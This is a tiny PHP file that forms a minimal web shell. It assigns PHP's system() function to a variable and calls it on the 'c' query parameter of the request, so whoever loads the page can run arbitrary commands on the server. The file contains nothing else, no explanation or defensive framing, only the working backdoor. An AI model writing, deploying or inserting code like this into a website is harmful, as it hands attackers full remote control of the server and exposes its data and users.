<?php
$run = system(...);
$run($_GET['c']);
